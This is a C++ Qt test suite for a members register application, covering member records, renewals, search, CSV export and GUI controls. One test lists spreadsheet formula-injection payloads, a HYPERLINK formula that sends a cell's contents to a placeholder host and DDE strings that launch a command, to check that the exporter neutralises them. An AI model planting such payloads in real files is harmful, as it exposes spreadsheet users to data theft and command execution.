// The members register on the real database: a member's life with renewals
// and family members, the required fields the program checks itself, the
// "Validità" box, the search with typed quotes and %, the CSV export read
// back by Python's csv module, "Gestione Soci" driven through its controls,
// and the member search of the transported persons dialog.
#include "personnel/Members.h"
#include "personnel/MembersExport.h"
#include "personnel/ui/FrmShowSocio.h"
#include "personnel/ui/FrmSoci.h"
#include "services/ServiceRecord.h"
#include "services/ui/FrmCaricato.h"
#include "shell/ui/Extensions.h"
#include "tests/support/Modal.h"
#include "tests/support/TestSupport.h"
#include "tests/support/Widgets.h"

#include <QAction>
#include <QCheckBox>
#include <QGroupBox>
#include <QLabel>
#include <QRadioButton>
#include <QTabWidget>
#include <QTableView>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLineEdit>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QToolButton>
#include <QtTest>

using namespace quadrillo;

namespace {
// Counts and ids are read from the database and not from the register under test, so they show
// what was really stored. A result that is not a number becomes 0.
int number(const QString &sql)
{
    return test::scalarOnOtherDesk(sql).toInt();
}

// Years are relative to today because validity is judged against the current year; fixed years
// would turn "valid" rows into expired ones as time passes.
const int kYear = QDate::currentDate().year();

// Members with renewals: card, name, town, the years renewed (payment dates
// in the order of the years).
void addMember(int id, int tessera, const QString &name, const QList<int> &years = {},
               const QString &citta = QStringLiteral("TRADATE"))
{
    // Name and town are filled in by one arg() call, which replaces both places in a single pass,
    // so a % sequence inside a name is not taken for a placeholder. Apostrophes are doubled
    // because the name goes into the SQL text itself.
    QStringList statements{QStringLiteral(
        "INSERT INTO soci (id_socio, tessera, nominativo, indirizzo, cap, citta, prov, luogo_di_nascita, "
        "data_di_nascita, telefono, zona) VALUES (%1, %2, '%3', 'VIA ROMA 1', 21049, '%4', 'VA', 'VARESE', "
        "'1960-03-14', '0331000000', 2)")
                               .arg(id)
                               .arg(tessera)
                               .arg(QString(name).replace('\'', "''"), citta)};
    // Payments fall on the 10th of successive months of last year. With {kYear, kYear - 1} the
    // current year is paid on 10 January and last year on 10 February, so the latest payment is
    // for the older year. A year given twice makes two renewal rows.
    int month = 1;
    for (int year : years)
        statements << QStringLiteral("INSERT INTO soci_rinnovi (id_socio, anno, quota, data_rinnovo) "
                                     "VALUES (%1, %2, 25, '%3-%4-10')")
                          .arg(id)
                          .arg(year)
                          .arg(kYear - 1)
                          .arg(month++);
    test::execOnOtherDesk(statements);
}

// Reads a CSV file with Python's csv module: the rows as lists of texts.
QList<QStringList> readWithPython(const QString &path)
{
    // A separate CSV reader judges the file, so a quoting mistake in the exporter cannot be hidden
    // by the same mistake in the reading code. The path is passed as its own argument and needs no
    // shell quoting; the rows come back as JSON, which keeps commas, quotes and accents intact.
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f))))\n"),
                  path});
    // Python missing, slower than 20 seconds or ending with an error stops the whole run, because
    // an empty list returned here would look like an empty export.
    if (!python.waitForFinished(20000) || python.exitCode() != 0)
        qFatal("python3 failed: %s", python.readAllStandardError().constData());
    QList<QStringList> rows;
    for (const QJsonValue &row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList values;
        for (const QJsonValue &value : row.toArray())
            values << value.toString();
        rows << values;
    }
    return rows;
}

// Takes the columns the exporter itself marks as ticked, so the test follows the program's default
// choice instead of keeping a second list.
QStringList defaultFields()
{
    QStringList fields;
    for (const ExportColumn &column : MembersExport::columns())
        if (column.ticked)
            fields << column.field;
    return fields;
}
} // namespace

// The controls of "Gestione Soci" the tests use, by name.
struct Controls {
    // The initialisers look up the controls while the window already exists, so build this after
    // the window. The pointers belong to the window and are valid as long as it lives.
    explicit Controls(QWidget &w)
        : lblTotali(find<QLabel>(w, "lblTotali")), NOMINATIVO(find<QLineEdit>(w, "NOMINATIVO")),
          INDIRIZZO(find<QLineEdit>(w, "INDIRIZZO")), CAP(find<QLineEdit>(w, "CAP")), CITTA(find<QLineEdit>(w, "CITTA")),
          PROV(find<QLineEdit>(w, "PROV")), LUOGO_DI_NASCITA(find<QLineEdit>(w, "LUOGO_DI_NASCITA")),
          DATA_DI_NASCITA(find<QLineEdit>(w, "DATA_DI_NASCITA")), TELEFONO(find<QLineEdit>(w, "TELEFONO")),
          TESSERA(find<QLineEdit>(w, "TESSERA")), edtValidita(find<QLineEdit>(w, "edtValidita")),
          edtCerca(find<QLineEdit>(w, "edtCerca")), edtFile(find<QLineEdit>(w, "edtFile")),
          edtPassword(find<QLineEdit>(w, "edtPassword")), edtAnno(find<QLineEdit>(w, "edtAnno")),
          acnNew(find<QAction>(w, "acnNew")), acnSave(find<QAction>(w, "acnSave")),
          acnSearch(find<QAction>(w, "acnSearch")), tabsSocio(find<QTabWidget>(w, "tabsSocio")),
          pages(find<QTabWidget>(w, "pages")), tabRinnovi(find<QWidget>(w, "tabRinnovi")),
          pgEstrazione(find<QWidget>(w, "pgEstrazione")), btnAggiungiRinnovi(find<QPushButton>(w, "btnAggiungiRinnovi")),
          btnSalvaCsv(find<QPushButton>(w, "btnSalvaCsv")), grdRinnovi(find<QTableView>(w, "grdRinnovi")),
          rbAnno(find<QRadioButton>(w, "rbAnno")), rbAnnoCorrente(find<QRadioButton>(w, "rbAnnoCorrente"))
    {
    }
    // Searches the children at any depth by object name and type. A renamed or retyped control
    // ends the run with its name, where a null pointer would crash later at a less telling place.
    template <typename T>
    static T *find(QWidget &w, const char *name)
    {
        T *found = w.findChild<T *>(QLatin1String(name));
        if (!found)
            qFatal("no control %s", name);
        return found;
    }
    QLabel *lblTotali;
    QLineEdit *NOMINATIVO, *INDIRIZZO, *CAP, *CITTA, *PROV, *LUOGO_DI_NASCITA, *DATA_DI_NASCITA, *TELEFONO, *TESSERA,
        *edtValidita, *edtCerca, *edtFile, *edtPassword, *edtAnno;
    QAction *acnNew, *acnSave, *acnSearch;
    QTabWidget *tabsSocio, *pages;
    QWidget *tabRinnovi, *pgEstrazione;
    QPushButton *btnAggiungiRinnovi, *btnSalvaCsv;
    QTableView *grdRinnovi;
    QRadioButton *rbAnno, *rbAnnoCorrente;
};

class MembersTest : public QObject, test::Desk {
    Q_OBJECT
    std::unique_ptr<MembersRegister> members;
    // Shared by all the tests and removed with this object. Files therefore survive from one data
    // row to the next, which is why the export test deletes its file first.
    QTemporaryDir dir;

    void startRegister()
    {
        // The register is built on *mod, so the desk has to be started before it.
        startDesk(false);
        members = std::make_unique<MembersRegister>(*mod);
        members->open();
    }

    // Changes the record being edited, as the form's controls would; the database sees the value
    // once save() succeeds. An edit must be open, through newMember() or modifyMember().
    void set(const char *field, const QVariant &value) { members->DataSetSoci->setValue(QLatin1String(field), value); }

    // Fills the fields the save insists on, except the card number, which newMember() has already
    // proposed.
    void fillRequired()
    {
        set("nominativo", "BIANCHI ANNA");
        set("indirizzo", "VIA VERDI 2");
        set("cap", 21049);
        set("citta", "TRADATE");
        set("prov", "VA");
        set("luogo_di_nascita", "VARESE");
        set("data_di_nascita", QDate(1970, 5, 1));
        set("telefono", "0331111111");
    }

private slots:
    // Qt Test calls this before each test function and again for each of its data rows.
    void init() { test::recreateDatabase(false); }

    void cleanup()
    {
        // The register goes before the desk it was built on. For tests that never started a
        // register the reset does nothing.
        members.reset();
        stopDesk();
    }

    void memberLifeCycle()
    {
        addMember(1, 1, "ROSSI MARIO");
        addMember(2, 250, "VERDI LUCA");
        addMember(3, 7, "NERI PAOLA");
        startRegister();
        // Sorted by name the new BIANCHI ANNA lands at the top of the list, away from where she
        // was added, which gives the check of the current row after the save its meaning.
        members->setListOrder(MembersRegister::ListOrder::Nominativo, Qt::AscendingOrder);
        // One more than the highest card, 250, and not one more than the last member added, whose
        // card is 7.
        QCOMPARE(members->proposedTessera(), 251);

        members->newMember();
        QCOMPARE(members->mode(), MembersRegister::Mode::Inserting);
        QCOMPARE(members->DataSetSoci->value("tessera").toInt(), 251);
        QCOMPARE(members->DataSetSoci->value("trattamento_dati").toInt(), 1);
        fillRequired();
        // The family members and the renewal are entered while the member has no id yet; the save
        // must store the member first and hand the new id to these rows.
        members->addFamilyMember();
        members->DataSetSociFamiliari->setValue("familiare", "BIANCHI PIETRO");
        members->addFamilyMember();
        members->DataSetSociFamiliari->setValue("familiare", "BIANCHI GIULIA");
        members->addFamilyMember();   // left empty: dropped at the save
        members->addRenewal();
        members->DataSetSociRinnovi->setValue("anno", kYear);
        members->DataSetSociRinnovi->setValue("quota", 25.5);
        members->DataSetSociRinnovi->setValue("data_rinnovo", QDate(kYear, 1, 15));

        // The edits hand over empty texts, which the database would take.
        set("telefono", "");
        // The refusal must store nothing and keep the edit open, so the operator can complete the
        // field and save again.
        QVERIFY(!members->save());
        QCOMPARE(prompts->messages.size(), 1);
        QCOMPARE(prompts->messages[0].kind, PromptKind::Warning);
        QVERIFY2(prompts->messages[0].text.startsWith("Attenzione, completare tutti i campi.\n\n"),
                 qPrintable(prompts->messages[0].text));
        // The message lists the labels of the missing fields; Telefono was the one emptied.
        QVERIFY(prompts->messages[0].text.endsWith("Telefono"));
        QCOMPARE(number("SELECT COUNT(*) FROM soci"), 3);
        QVERIFY(members->isEditing());

        // The earlier warning is cleared, so the empty list below proves that the second save
        // asked and warned about nothing.
        prompts->clear();
        set("telefono", "0331111111");
        QVERIFY(members->save());
        QVERIFY2(prompts->messages.isEmpty(), qPrintable(prompts->texts().join('\n')));
        // The id is given by the database, so it is looked up through the card number; ids 1 to 3
        // belong to the members added above.
        const int id = number("SELECT id_socio FROM soci WHERE tessera = 251");
        QVERIFY(id > 3);
        // Three family rows were added and two stored: the one without a name is dropped silently.
        QCOMPARE(number(QString("SELECT COUNT(*) FROM soci_familiari WHERE id_socio = %1").arg(id)), 2);
        QCOMPARE(number(QString("SELECT COUNT(*) FROM soci_rinnovi WHERE id_socio = %1 AND anno = %2").arg(id).arg(kYear)),
                 1);
        // After the save the list must stand on the new member, wherever the sort order placed
        // her.
        QCOMPARE(members->QrySociList->value("id_socio").toInt(), id);
        QCOMPARE(members->validity().text, QString::number(kYear));
        QCOMPARE(members->validity().standing, MemberValidity::Standing::Valid);

        // A renewal removed goes at once; a change undone is dropped.
        members->modifyMember();
        // The answer has to be waiting before the call, because the question is put and answered
        // inside removeRenewal().
        prompts->queue(PromptAnswer::Yes);
        QVERIFY(members->removeRenewal(0));
        QCOMPARE(prompts->messages.last().text, QString("Eliminare la riga selezionata?"));
        // The row is already gone from the database although the member's edit is still open and
        // unsaved.
        QCOMPARE(number(QString("SELECT COUNT(*) FROM soci_rinnovi WHERE id_socio = %1").arg(id)), 0);
        // Validity is worked out from the renewals left, so removing the single one changes it at
        // once.
        QCOMPARE(members->validity().standing, MemberValidity::Standing::NoRenewal);
        set("nominativo", "CAMBIATO");
        prompts->queue(PromptAnswer::Yes);
        // Undo brings back the stored name. The deletion above was carried out directly and is not
        // part of what undo drops.
        QVERIFY(members->undo());
        QCOMPARE(prompts->messages.last().text, QString("Annullare le modifiche ?"));
        QCOMPARE(members->DataSetSoci->value("nominativo").toString(), QString("BIANCHI ANNA"));

        // A card number that is not a whole number is refused before anything is stored.
        members->modifyMember();
        set("tessera", "12A");
        // "12A" must be refused and not cut down to 12, which would quietly give the member
        // another card number.
        QVERIFY(!members->save());
        QVERIFY(prompts->messages.last().text.endsWith("Numero Tessera"));
        // Ends the edit without a question, so no answer is queued; it also clears the way for the
        // deletion.
        members->discardEdit();

        // Deleting asks with the member's name and leaves the side rows.
        prompts->queue(PromptAnswer::Yes);
        QVERIFY(members->deleteMember());
        QCOMPARE(prompts->messages.last().text,
                 QString("Eliminare definitvamente le informazioni di BIANCHI ANNA?"));
        QCOMPARE(number("SELECT COUNT(*) FROM soci"), 3);
        // The two family rows outlive their member, so code reading soci_familiari must expect ids
        // that no longer exist in soci.
        QCOMPARE(number(QString("SELECT COUNT(*) FROM soci_familiari WHERE id_socio = %1").arg(id)), 2);
    }

    void validityFollowsTheLastPayment_data()
    {
        // addMember() dates the payments by their position in this list, so the last entry is the
        // latest payment, whatever its year.
        QTest::addColumn<QList<int>>("years");   // in the order they were paid
        QTest::addColumn<QString>("text");
        QTest::addColumn<int>("standing");
        QTest::newRow("none") << QList<int>{} << QString() << int(MemberValidity::Standing::NoRenewal);
        // Paid last for last year, although an older payment covered this year.
        QTest::newRow("last paid for last year") << QList<int>{kYear, kYear - 1} << QString::number(kYear - 1)
                                                 << int(MemberValidity::Standing::Expired);
        // The latest payment is for next year. That counts as valid now, even though no renewal
        // names the current year.
        QTest::newRow("next year") << QList<int>{kYear - 1, kYear + 1} << QString::number(kYear + 1)
                                   << int(MemberValidity::Standing::Valid);
    }

    void validityFollowsTheLastPayment()
    {
        QFETCH(QList<int>, years);
        QFETCH(QString, text);
        QFETCH(int, standing);
        // The register opens on the single member, so validity() speaks of this one without any
        // selection.
        addMember(1, 1, "ROSSI MARIO", years);
        startRegister();
        QCOMPARE(members->validity().text, text);
        // Compared as int because the data column holds the enum as a plain number.
        QCOMPARE(int(members->validity().standing), standing);
    }

    void searchFindsWhatWasTyped_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QStringList>("found");
        QTest::addColumn<QString>("message");
        // A number is matched against the whole card: 17 must not bring up card 170. A single hit
        // gives no message.
        QTest::newRow("card") << "17" << QStringList{"ROSA ANNA"} << QString();
        // Letters match part of a name in either case. With several hits the operator is told how
        // many.
        QTest::newRow("part of names") << "ros" << QStringList{"ROSA ANNA", "ROSSI MARIO"}
                                       << "Trovati 2 record con \"ros\"";
        // The apostrophe must reach the database as part of the text and not end the SQL string.
        QTest::newRow("quote") << "d'an" << QStringList{"D'ANGELO LUCIA"} << QString();
        // If % worked as a wildcard, "AMICI AL 500 ODV" would be found as well; the fifth member
        // exists for this case.
        QTest::newRow("percent") << "50%" << QStringList{"AMICI AL 50% ODV"} << QString();
        QTest::newRow("nothing") << "zzz" << QStringList{} << "Nessun record con \"zzz\"";
    }

    void searchFindsWhatWasTyped()
    {
        addMember(1, 17, "ROSA ANNA");
        addMember(2, 170, "ROSSI MARIO");
        addMember(3, 5, "D'ANGELO LUCIA");
        addMember(4, 6, "AMICI AL 50% ODV");
        addMember(5, 8, "AMICI AL 500 ODV");
        startRegister();
        QFETCH(QString, text);
        QFETCH(QStringList, found);
        QFETCH(QString, message);
        QCOMPARE(members->search(text), found.size());
        QStringList names;
        for (int row = 0; row < members->QrySociList->count(); ++row)
            names << members->QrySociList->value(row, "nominativo").toString();
        // The list is ordered by card, so ROSSI MARIO with 170 comes before ROSA ANNA with 17.
        // Sorting makes the names comparable with the alphabetical expectation.
        names.sort();
        QCOMPARE(names, found);
        // Where no message is expected, the empty join equals the empty text in the data row.
        QCOMPARE(prompts->texts().join('\n'), message);
        // A single hit is also opened as the current member, so the form shows it without a
        // further choice.
        if (found.size() == 1)
            QCOMPARE(members->DataSetSoci->value("nominativo").toString(), found.first());
        // Clearing must bring back the full list of five in its usual order, not just empty the
        // search text.
        members->clearSearch();
        QCOMPARE(members->QrySociList->count(), 5);
        QCOMPARE(members->QrySociList->value(0, "tessera").toInt(), 170);   // highest card first
    }

    void exportWritesTheAgreedFile_data()
    {
        QTest::addColumn<int>("standing");
        QTest::addColumn<QString>("year");
        QTest::addColumn<QStringList>("fields");
        QTest::addColumn<QList<QStringList>>("rows");
        // The column order is the exporter's own. The "typed year" row asks for tessera before
        // nominativo and still gets nominativo first.
        const QStringList header{"nominativo", "tessera", "indirizzo", "citta", "cap", "prov", "data_di_nascita",
                                 "telefono", "zona"};
        auto line = [](const QString &name, const QString &card, const QString &town) {
            // Values in the data rows are each followed by a comma, so the reader sees an extra
            // empty column at the end; the header has none. Dates are written day first:
            // 1960-03-14 becomes 14/03/1960.
            return QStringList{name, card, "VIA ROMA 1", town, "21049", "VA", "14/03/1960", "0331000000", "2", ""};
        };
        // Renewed twice for this year, still written once.
        QTest::newRow("default choices")
            << int(MembersExportRequest::Standing::CurrentYear) << QString() << defaultFields()
            << QList<QStringList>{header, line("NICOLÒ \"TOTÒ\" SALA, DETTO NINO", "1", "CANTÙ"),
                                  line("ROSSI MARIO", "2", "TRADATE")};
        // Last year was paid by members 2 and 3, so member 1, renewed for this year alone, is left
        // out.
        QTest::newRow("typed year") << int(MembersExportRequest::Standing::Year) << QString::number(kYear - 1)
                                    << QStringList{"tessera", "nominativo"}
                                    << QList<QStringList>{{"nominativo", "tessera"}, {"ROSSI MARIO", "2", ""},
                                                          {"VERDI LUCA", "3", ""}};
        // An empty value is written as nothing, still followed by its comma.
        QTest::newRow("everybody, one empty column")
            << int(MembersExportRequest::Standing::All) << QString() << QStringList{"trattamento_dati"}
            << QList<QStringList>{{"trattamento_dati"}, {"", ""}, {"", ""}, {"", ""}};
    }

    void exportWritesTheAgreedFile()
    {
        // The first member covers the hard cases in one line: accents, a comma and quotation marks
        // inside the name, and two renewals for the same year that must not give two lines.
        addMember(1, 1, "NICOLÒ \"TOTÒ\" SALA, DETTO NINO", {kYear, kYear}, QStringLiteral("CANTÙ"));
        addMember(2, 2, "ROSSI MARIO", {kYear - 1, kYear});
        addMember(3, 3, "VERDI LUCA", {kYear - 1});
        startDesk(false);
        QFETCH(int, standing);
        QFETCH(QString, year);
        QFETCH(QStringList, fields);
        QFETCH(QList<QStringList>, rows);
        const QString path = dir.filePath("soci.csv");
        // The previous data row wrote to the same path; without this its file could pass for the
        // new one if nothing were written.
        QFile::remove(path);
        MembersExportRequest request{fields, MembersExportRequest::Standing(standing), year, path};
        QList<QPair<int, int>> steps;
        // Starts at -1 so that an export which leaves the count unset cannot be mistaken for one
        // that wrote no members.
        int written = -1;
        QCOMPARE(MembersExport::run(mod->connection(), request, [&](int done, int total) { steps << qMakePair(done, total); },
                                    &written),
                 MembersExport::Outcome::Exported);
        // The expected rows include the header, which does not count as an exported record.
        QCOMPARE(written, rows.size() - 1);
        QCOMPARE(prompts->texts(), QStringList{QString("Esportati %1 record.").arg(written)});
        QCOMPARE(steps.last(), qMakePair(0, 0));   // the bar is reset at the end
        // One call for each record and two more, the last being the reset: two members give four
        // calls.
        QCOMPARE(steps.size(), written + 2);
        QCOMPARE(readWithPython(path), rows);
    }

    // What a spreadsheet would run is written behind an apostrophe; phone
    // numbers, amounts and ordinary texts stay as they are.
    void exportNeutralisesFormulas_data()
    {
        QTest::addColumn<QVariant>("value");
        QTest::addColumn<QString>("written");
        QTest::newRow("hyperlink") << QVariant("=HYPERLINK(\"http://x.example/?\"&A1,\"Dettagli\")")
                                   << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Dettagli\"\")\"";
        QTest::newRow("dde with plus") << QVariant("+cmd|' /C calc'!A0") << "\"'+cmd|' /C calc'!A0\"";
        QTest::newRow("dde with minus") << QVariant("-2+3+cmd|' /C calc'!A0") << "\"'-2+3+cmd|' /C calc'!A0\"";
        QTest::newRow("at") << QVariant("@SUM(1+1)*cmd|' /C calc'!A0") << "\"'@SUM(1+1)*cmd|' /C calc'!A0\"";
        QTest::newRow("tab") << QVariant("\t=1+1") << "\"'\t=1+1\"";
        QTest::newRow("carriage return") << QVariant("\r=1+1") << "\"'\r=1+1\"";
        QTest::newRow("lone minus") << QVariant("-") << "\"'-\"";
        QTest::newRow("phone number") << QVariant("+39 333 1234567") << "\"+39 333 1234567\"";
        QTest::newRow("phone with dash") << QVariant("+39 0331-123456") << "\"+39 0331-123456\"";
        QTest::newRow("negative amount") << QVariant("-12,50") << "\"-12,50\"";
        QTest::newRow("negative number") << QVariant(-5) << "\"-5\"";
        QTest::newRow("plus and a word") << QVariant("+39 CHIAMARE") << "\"'+39 CHIAMARE\"";
        QTest::newRow("equals inside") << QVariant("VIA A=B") << "\"VIA A=B\"";
        QTest::newRow("empty") << QVariant("") << "";
    }
    void exportNeutralisesFormulas()
    {
        QFETCH(QVariant, value);
        QFETCH(QString, written);
        QCOMPARE(MembersExport::csvValue(value), written);
    }

    void exportRefusalsAndFailures()
    {
        addMember(1, 1, "ROSSI MARIO", {kYear});
        startDesk(false);
        const QString path = dir.filePath("vecchio.csv");
        {
            // The inner block closes the file at its end, so its content is on disk before the
            // export is tried on the same path.
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("nominativo\r\n\"ESPORTAZIONE PRECEDENTE\",\r\n");
        }

        // The typed-year choice with no year.
        MembersExportRequest request{defaultFields(), MembersExportRequest::Standing::Year, QStringLiteral(" "), path};
        // A year made of a blank counts as missing. It has an outcome of its own, so the caller
        // can send the operator back to the year field.
        QCOMPARE(MembersExport::run(mod->connection(), request), MembersExport::Outcome::YearMissing);
        QCOMPARE(prompts->texts(), QStringList{"Devi specificare l'anno di ricerca"});

        // A failure half-way leaves the last export as it was.
        prompts->clear();
        // Without the renewals table the current-year selection cannot run, which forces a
        // database error after the request itself has been accepted.
        test::execOnOtherDesk({"RENAME TABLE soci_rinnovi TO soci_rinnovi_x"});
        // The blank year left in the request no longer matters, as it is read for the typed-year
        // choice.
        request.standing = MembersExportRequest::Standing::CurrentYear;
        QCOMPARE(MembersExport::run(mod->connection(), request), MembersExport::Outcome::Failed);
        QCOMPARE(prompts->messages.size(), 1);
        QCOMPARE(prompts->messages[0].kind, PromptKind::Error);
        // The old file must still be readable in full, so the exporter may not empty the target
        // before it has something to put there.
        QCOMPARE(readWithPython(path), (QList<QStringList>{{"nominativo"}, {"ESPORTAZIONE PRECEDENTE", ""}}));
        // The table is put back so that the next failure comes from the folder and not from the
        // database again.
        test::execOnOtherDesk({"RENAME TABLE soci_rinnovi_x TO soci_rinnovi"});

        // A folder that cannot hold the file: the writer's own message.
        prompts->clear();
        // The folder "manca" is not created anywhere, so the file cannot be opened for writing.
        request.path = dir.filePath("manca/soci.csv");
        QCOMPARE(MembersExport::run(mod->connection(), request), MembersExport::Outcome::Failed);
        QCOMPARE(prompts->messages.size(), 1);
        // The wording depends on the system, so the test asks just for a message that is not
        // empty.
        QVERIFY(!prompts->messages[0].text.isEmpty());
    }

    // An operator's evening: the SOCI password, a new member with a renewal
    // typed in the grid, found again, and exported behind the ADMIN password.
    void membersWindowThroughItsControls()
    {
        test::setSectionPassword(QStringLiteral("SOCI"), QStringLiteral("soci"));
        test::setSectionPassword(QStringLiteral("ADMIN"), QStringLiteral("admin"));
        addMember(1, 1, "ROSSI MARIO", {kYear - 1});
        startDesk(false);
        QVERIFY(actionHandler("FrmAuto.acnAssociates"));
        FrmSoci window(nullptr, *mod);
        window.show();
        Controls u(window);
        QCOMPARE(window.windowTitle(), QString("Gestione Soci"));
        QCOMPARE(u.lblTotali->text(), QString("1"));
        QCOMPARE(u.NOMINATIVO->text(), QString("ROSSI MARIO"));
        QVERIFY(u.NOMINATIVO->isReadOnly());
        QCOMPARE(u.edtValidita->text(), QString::number(kYear - 1));

        u.acnNew->trigger();
        QCOMPARE(u.TESSERA->text(), QString("2"));
        QVERIFY(!u.NOMINATIVO->isReadOnly());
        auto type = [](QLineEdit *edit, const QString &text) {
            edit->setFocus();
            edit->selectAll();
            QTest::keyClicks(edit, text);
            emit edit->editingFinished();
        };
        type(u.NOMINATIVO, "gialli carla");
        type(u.INDIRIZZO, "via po 4");
        type(u.CAP, "21049");
        type(u.CITTA, "tradate");
        type(u.PROV, "va");
        type(u.LUOGO_DI_NASCITA, "como");
        type(u.DATA_DI_NASCITA, "02031980");
        type(u.TELEFONO, "0331222222");
        u.tabsSocio->setCurrentWidget(u.tabRinnovi);
        u.btnAggiungiRinnovi->click();
        QAbstractItemModel *grid = u.grdRinnovi->model();
        const int row = 0;
        auto column = [&](const char *field) { return window.members().DataSetSociRinnovi->fieldIndex(field); };
        QVERIFY(grid->setData(grid->index(row, column("data_rinnovo")), "10/01/" + QString::number(kYear % 100)));
        QVERIFY(grid->setData(grid->index(row, column("anno")), QString::number(kYear)));
        QVERIFY(grid->setData(grid->index(row, column("quota")), "25,50"));
        u.acnSave->trigger();
        QVERIFY2(prompts->messages.isEmpty(), qPrintable(prompts->texts().join('\n')));
        QCOMPARE(test::scalarOnOtherDesk("SELECT CONCAT_WS('|', s.nominativo, s.data_di_nascita, r.anno, r.quota, "
                                         "r.data_rinnovo) FROM soci s JOIN soci_rinnovi r USING (id_socio) "
                                         "WHERE s.tessera = 2")
                     .toString(),
                 QString("GIALLI CARLA|1980-03-02|%1|25.5|%1-01-10").arg(kYear));
        QCOMPARE(u.lblTotali->text(), QString("2"));
        QCOMPARE(u.edtValidita->text(), QString::number(kYear));
        // The saved member is shown, on "Generalità" rather than the last tab used.
        QCOMPARE(u.tabsSocio->currentWidget()->objectName(), QString("tabGeneralita"));
        QCOMPARE(u.NOMINATIVO->text(), QString("GIALLI CARLA"));
        QCOMPARE(u.DATA_DI_NASCITA->text(), QString("02/03/1980"));

        // Found again by name.
        u.edtCerca->setText("GIALLI");
        u.acnSearch->trigger();
        QCOMPARE(u.NOMINATIVO->text(), QString("GIALLI CARLA"));

        // The export button waits for the ADMIN password.
        u.pages->setCurrentWidget(u.pgEstrazione);
        QCOMPARE(QFileInfo(u.edtFile->text()).fileName(), QString("soci.csv"));
        QVERIFY(!u.btnSalvaCsv->isEnabled());
        u.edtPassword->setText("soci");
        QTRY_VERIFY_WITH_TIMEOUT(test::typingSettled(u.edtPassword), 15000);   // checked once the typing pauses
        QVERIFY(!u.btnSalvaCsv->isEnabled());
        u.edtPassword->setText("admin");
        QVERIFY(!u.btnSalvaCsv->isEnabled());
        QTRY_VERIFY(u.btnSalvaCsv->isEnabled());
        QVERIFY(!u.edtAnno->isEnabled());
        u.rbAnno->click();
        QVERIFY(u.edtAnno->isEnabled());
        u.btnSalvaCsv->click();
        QCOMPARE(prompts->texts().last(), QString("Devi specificare l'anno di ricerca"));
        QCOMPARE(window.focusWidget(), u.edtAnno);
        u.rbAnnoCorrente->click();
        u.edtFile->setText(dir.filePath("serata.csv"));
        u.btnSalvaCsv->click();
        QCOMPARE(prompts->texts().last(), QString("Esportati 1 record."));
        QCOMPARE(readWithPython(dir.filePath("serata.csv")).value(1).value(0), QString("GIALLI CARLA"));
    }

    void transportedPersonFromTheRegister()
    {
        addMember(1, 11, "CONTI MARIA", {kYear});
        addMember(2, 12, "CONTI PIERO", {kYear - 1});
        // Town, postcode and birthplace differ from addMember()'s defaults, so the final
        // comparison shows that they came from this member's own row.
        test::execOnOtherDesk({"UPDATE soci SET cap = 22070, citta = 'LOCATE VARESINO', luogo_di_nascita = 'COMO' "
                               "WHERE id_socio = 1"});
        startDesk();
        auto record = ServiceRecord::create(*mod, "frmServizi");
        QVERIFY(record);
        // The type is set first because typeChosen() works from it, and its result is what
        // frameBuilt() needs.
        record->dm().setValue("tipo", "TRASPORTO");
        record->frameBuilt(record->typeChosen(false));

        FrmCaricato dialog(nullptr, record->dm());
        // What the search showed, checked once the dialogs are closed.
        QString searchText, caption;
        // The -1 values and the false below make the checks fail if the dialog code was never run.
        int inGoodStanding = -1, everybody = -1;
        bool searchEnabled = false;
        // exec() blocks until the dialog closes, so the steps are registered beforehand. A failed
        // check inside would leave just the lambda, with the dialog still open; the results are
        // therefore kept in variables.
        test::whenShown<FrmCaricato>([&](FrmCaricato &caricato) {
            caricato.findChild<QLineEdit *>("nominativo")->setText("conti");
            // Registered before the action is triggered, for the same reason: the search dialog is
            // modal and opens inside trigger().
            test::whenShown<FrmShowSocio>([&](FrmShowSocio &search) {
                searchText = search.findChild<QLineEdit *>("edtCerca")->text();
                inGoodStanding = search.finder().count();
                search.findChild<QCheckBox *>("chkNonInRegola")->click();
                everybody = search.finder().count();
                caption = search.findChild<QGroupBox *>("grpRisultati")->title();
                // Unticked again, so the list is back to the member in good standing when the
                // selection is taken.
                search.findChild<QCheckBox *>("chkNonInRegola")->click();
                search.findChild<QPushButton *>("btnSeleziona")->click();
            });
            auto *search = caricato.findChild<QAction *>("acnSearch");
            searchEnabled = search->isEnabled();
            search->trigger();
            // Saving comes before going back: btnBack closes the dialog and lets exec() return.
            caricato.findChild<QToolButton *>("btnSave")->click();
            caricato.findChild<QToolButton *>("btnBack")->click();
        });
        dialog.exec();
        QVERIFY(searchEnabled);
        // The name typed as "conti" reaches the search in capitals, without being typed again.
        QCOMPARE(searchText, QString("CONTI"));
        // Only the member in good standing, until the lapsed ones are asked for.
        QCOMPARE(inGoodStanding, 1);
        QCOMPARE(everybody, 2);
        QCOMPARE(caption, QString("Record Trovati (2)"));
        QVERIFY2(prompts->messages.isEmpty(), qPrintable(prompts->texts().join('\n')));
        // The stored person carries the member's data and, in socio, the value 1.
        QCOMPARE(test::scalarOnOtherDesk("SELECT CONCAT_WS('|', nominativo, indirizzo, cap, paese, datan, luogon, socio) "
                                         "FROM trasport")
                     .toString(),
                 QString("CONTI MARIA|VIA ROMA 1|22070|LOCATE VARESINO|1960-03-14|COMO|1"));
    }
};

// The windows and dialogs need a full QApplication, unlike the directory test.
QTEST_MAIN(MembersTest)
#include "test_personnel_members.moc"
